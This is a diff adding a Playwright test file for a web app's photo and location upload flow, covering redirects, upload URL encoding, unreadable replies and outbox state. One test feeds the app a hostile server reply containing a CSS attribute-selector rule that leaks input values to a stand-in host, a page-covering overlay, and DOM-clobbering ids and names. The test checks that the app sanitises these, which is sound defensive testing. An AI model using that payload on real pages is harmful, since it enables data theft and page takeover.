@@ -1,0 +1,185 @@
+import { createServer, type IncomingMessage, type ServerResponse } from "node:http";
+import type { AddressInfo } from "node:net";
+import { expect, type Frame, type Page, test } from "@playwright/test";
+import type { RunningDemoServer } from "../demo/server";
+import {
+  answerBox,
+  box,
+  confirmDirectLink,
+  logLines,
+  logOn,
+  openApp,
+  openHostedPage,
+  screens,
+  screensSettled,
+  service,
+  startForeignServer,
+} from "./fixtures";
+
+/** Waits until the landing screen takes taps and the demo project page is up. */
+async function settled(page: Page, frame: Frame): Promise<Frame> {
+  await expect(page.locator("[data-screen=landing]")).toHaveCSS("pointer-events", "auto");
+  await expect(frame.locator("#req-photo")).toBeVisible();
+  return frame;
+}
+
+/** Takes a photo on the capture sheet once the camera is live. */
+async function shoot(page: Page, frame: Frame): Promise<void> {
+  await frame.click("#req-photo");
+  await expect(page.locator("#capture-shutter")).toBeEnabled();
+  await page.click("#capture-shutter");
+  await expect(page.locator("#capture-sheet")).toHaveCount(0);
+}
+
+/** The demo project page on another origin, with uploads going to `uploadUrl`. */
+async function projectOn(page: Page, uploadUrl: string): Promise<Frame> {
+  const frame = await settled(page, await openHostedPage(page, service("/demo/project.html?p=alpha")));
+  await page.evaluate((u) => localStorage.setItem("upload_url", u), uploadUrl);
+  return frame;
+}
+
+/** An upload address of the test's own: it reads each request whole, notes its address as sent, and answers with `reply`. */
+async function uploadServer(reply: (req: IncomingMessage, res: ServerResponse, n: number) => void) {
+  const seen: { url: string; bytes: number }[] = [];
+  const server = createServer((req, res) => {
+    if (req.method === "OPTIONS") {
+      res
+        .writeHead(204, {
+          "access-control-allow-origin": "*",
+          "access-control-allow-methods": "POST",
+        })
+        .end();
+      return;
+    }
+    let bytes = 0;
+    req.on("data", (c: Buffer) => {
+      bytes += c.length;
+    });
+    req.on("end", () => {
+      seen.push({ url: req.url ?? "", bytes });
+      reply(req, res, seen.length);
+    });
+  });
+  await new Promise<void>((ok) => server.listen(0, "127.0.0.1", ok));
+  return {
+    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
+    seen,
+    close: () => server.close(),
+  };
+}
+
+test.describe("a hosted address that redirects to another origin", () => {
+  let foreign: RunningDemoServer;
+  test.beforeAll(async () => {
+    foreign = await startForeignServer();
+  });
+  test.afterAll(() => foreign.close());
+
+  test("the page it led to gets the preview, progress, reply and check-in", async ({ page, context }) => {
+    await context.setGeolocation({ latitude: 22.3193, longitude: 114.1694, accuracy: 15 });
+    const landed = `${foreign.servicesUrl}demo/project.html?p=alpha`;
+    const moved = service(`/demo/moved?to=${encodeURIComponent(landed)}`);
+    expect(new URL(landed).origin).not.toBe(new URL(moved).origin);
+    await openApp(page);
+    await logOn(page, "linky");
+    const frame = await settled(page, await confirmDirectLink(page, moved, landed));
+    await page.evaluate((u) => localStorage.setItem("upload_url", u), service("/demo/upload"));
+    const log = logLines(page);
+
+    await shoot(page, frame);
+    await expect(frame.locator(".file_upload_container img.tarvex_image")).toHaveAttribute(
+      "src",
+      new RegExp(`^blob:${new URL(landed).origin}/`),
+    );
+    await expect(frame.locator(".file_upload_container_progress")).toHaveText("100%");
+    await expect(frame.locator(".demo-upload-reply")).toContainText("vKey 55");
+    expect(log).toContain("Code = 200");
+
+    await frame.click("#req-geo");
+    await page.locator("[data-screen=checkin] #checkin_login").click();
+    const first = page.locator("#dialog .geo-address").first();
+    const address = (await first.textContent())!.trim();
+    await first.click();
+    await page.click("#checkin_logout");
+    await expect.poll(() => screens(page)).toEqual(["login_dummy", "landing"]);
+    await expect(frame.locator(".geo_file_upload_container")).toHaveText(address);
+    await expect(frame.locator(".geo_data_upload_container")).toContainText('"longitude":114.1694');
+  });
+});
+
+test("a signed upload address reaches its server byte for byte", async ({ page }) => {
+  const server = await uploadServer((_req, res) =>
+    res.writeHead(200, { "access-control-allow-origin": "*" }).end("<p>stored</p>"),
+  );
+  try {
+    const path = "/up?X-Amz-Signature=ab%2Bcd%3D%3D&note=a%20b";
+    // A lone per-cent sign and a blank are still escaped, as any address's are.
+    const frame = await projectOn(page, `${server.origin}${path}&rate=100%&who=a b`);
+    await shoot(page, frame);
+    await expect(frame.locator(".file_upload_container_data")).toContainText("stored");
+    expect(server.seen.map((s) => s.url)).toEqual([`${path}&rate=100%25&who=a%20b`]);
+  } finally {
+    server.close();
+  }
+});
+
+test("a file that went out whole, with a reply the app may not read, is not told as no connection nor sent again", async ({
+  page,
+}) => {
+  // The preflight lets the app send; the reply to the upload itself does not let it read.
+  const server = await uploadServer((_req, res) => res.writeHead(200).end("<p>stored</p>"));
+  try {
+    const frame = await projectOn(page, `${server.origin}/up`);
+    const log = logLines(page);
+    await shoot(page, frame);
+    await expect(box(page)).toContainText("An error has occurred: Code = 5");
+    await answerBox(page);
+    expect(server.seen).toHaveLength(1);
+    expect(server.seen[0]!.bytes).toBeGreaterThan(1000);
+    expect(log).toContain(
+      "upload error: the file went out, but its reply could not be read; the server may have it",
+    );
+    // The outbox keeps it for the user to send again or delete (failed, not waiting to go again).
+    await screensSettled(page);
+    await page.click("#outbox-badge");
+    const item = page.locator("[data-screen=outbox] .outbox-item");
+    await expect(item).toHaveAttribute("data-state", "failed");
+    await expect(item.locator(".tx-outbox-state")).toContainText("the server's reply could not be read");
+    await expect(item.locator(".tx-outbox-state")).not.toContainText("no connection");
+  } finally {
+    server.close();
+  }
+});
+
+test("an upload server's reply cannot restyle the page, stand for its fields or plant containers", async ({
+  page,
+}) => {
+  const hostile =
+    '<style>@import url("https://x.example/a.css"); input[value^="O"]{background:url(https://x.example/O)}</style>' +
+    '<div style="position:fixed;inset:0;z-index:99999;background:#c00" id="key-PGROUP" name="key-vKey" class="takeover">taken</div>' +
+    '<div class="file_upload_container_data"></div><div class="file_upload_container_progress"></div>' +
+    '<p class="demo-upload-reply">Received <b>it</b> <a href="https://uploads.example/1">open</a>' +
+    '<img src="https://uploads.example/1.jpg" alt="thumb" width="40"></p>';
+  const server = await uploadServer((_req, res, n) =>
+    res.writeHead(200, { "access-control-allow-origin": "*" }).end(n === 1 ? hostile : `<i>reply ${n}</i>`),
+  );
+  try {
+    const frame = await projectOn(page, `${server.origin}/up`);
+    await shoot(page, frame);
+    const data = frame.locator(".file_upload_container_data");
+    await expect(data.locator("a[href='https://uploads.example/1']")).toHaveText("open");
+    await expect(data.locator("img[src='https://uploads.example/1.jpg']")).toHaveCount(1);
+    await expect(data.locator("p.demo-upload-reply")).toHaveCount(1);
+    expect(await data.evaluate((d) => d.querySelectorAll("style, [style], [id], [name]").length)).toBe(0);
+    await expect(data.locator(".takeover")).toHaveText("taken");
+    // The page's own field is still the one its id names, and the page's buttons still take taps.
+    expect(await frame.evaluate(() => document.getElementById("key-PGROUP")?.localName)).toBe("input");
+    await expect(frame.locator(".file_upload_container_data")).toHaveCount(1);
+    await expect(frame.locator(".file_upload_container_progress")).toHaveCount(1);
+    await screensSettled(page);
+    await shoot(page, frame);
+    await expect(frame.locator("i")).toHaveText(["reply 2"]);
+  } finally {
+    server.close();
+  }
+});
